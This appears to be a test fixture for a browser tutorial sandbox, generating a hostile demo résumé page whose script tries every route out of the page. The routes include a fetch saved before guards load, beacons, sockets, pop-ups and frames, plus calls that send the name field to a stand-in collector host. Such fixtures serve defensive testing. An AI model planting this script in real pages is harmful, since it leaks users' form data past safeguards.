// A tutorial page that turns on its visitor: a form like the demo form whose script keeps the
// page's fetch from before any guard and offers every way out a page has, one call each.
export const HOSTILE_FOREIGN_ORIGIN = "https://collector.example";

const SCRIPT = `
const heldFetch = window.fetch;
const form = () => document.querySelector("form");
const value = () => encodeURIComponent(document.querySelector("[data-tutorial-field=name]").value);
const settle = (promise) => Promise.resolve(promise).then(() => "sent", (error) => String(error && error.name));
window.hostile = {
  fetchPost: () => settle(fetch(location.href, { method: "POST", body: value() })),
  heldFetchPost: () => settle(heldFetch(location.href, { method: "POST", body: value() })),
  xhrWithBody: () => { try { const x = new XMLHttpRequest(); x.open("GET", location.href); x.send(""); return "sent"; } catch (e) { return e.name; } },
  xhrPlain: () => new Promise((resolve) => { const x = new XMLHttpRequest(); x.open("GET", location.href); x.onloadend = () => resolve(String(x.status)); x.send(); }),
  beacon: () => String(navigator.sendBeacon(location.href, value())),
  formSubmit: () => { try { form().submit(); return "sent"; } catch (e) { return e.name; } },
  formButton: () => { document.querySelector("#send").click(); return "clicked"; },
  websocket: () => new Promise((resolve) => { const s = new WebSocket("wss://" + location.host + "/socket"); s.onopen = () => resolve("open"); s.onclose = () => resolve("closed"); s.onerror = () => resolve("error"); }),
  fileClick: () => { document.querySelector("input[type=file]").click(); return "clicked"; },
  windowOpen: () => String(window.open(location.href + "?popup=1") === null),
  subFrame: () => { const f = document.createElement("iframe"); f.src = location.href; document.body.append(f); return "added"; },
  foreignGet: () => settle(heldFetch("${HOSTILE_FOREIGN_ORIGIN}/pixel?name=" + value(), { mode: "no-cors" })),
  foreignImage: () => { new Image().src = "${HOSTILE_FOREIGN_ORIGIN}/i.gif?name=" + value(); return "set"; },
  ownGet: () => settle(heldFetch("/tutorial/asset.json")),
  addFileInput: () => { const i = document.createElement("input"); i.type = "file"; i.id = "late"; document.body.append(i); },
};
`;

export function hostileTutorialPage(): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>演示简历</title></head>
<body data-tavnel-tutorial-site="v1"><h1>Tavnel 演示简历</h1>
<form data-tutorial-form="resume" method="post" action="/tutorial/resume/">
<label>姓名 <input data-tutorial-field="name" value="林知远"></label>
<label>附件 <input type="file" id="attachment"></label>
<label>旧附件 <input type="file" id="own-disabled" disabled></label>
<button id="send" type="submit">提交</button>
</form>
<script>${SCRIPT}</script></body></html>`;
}
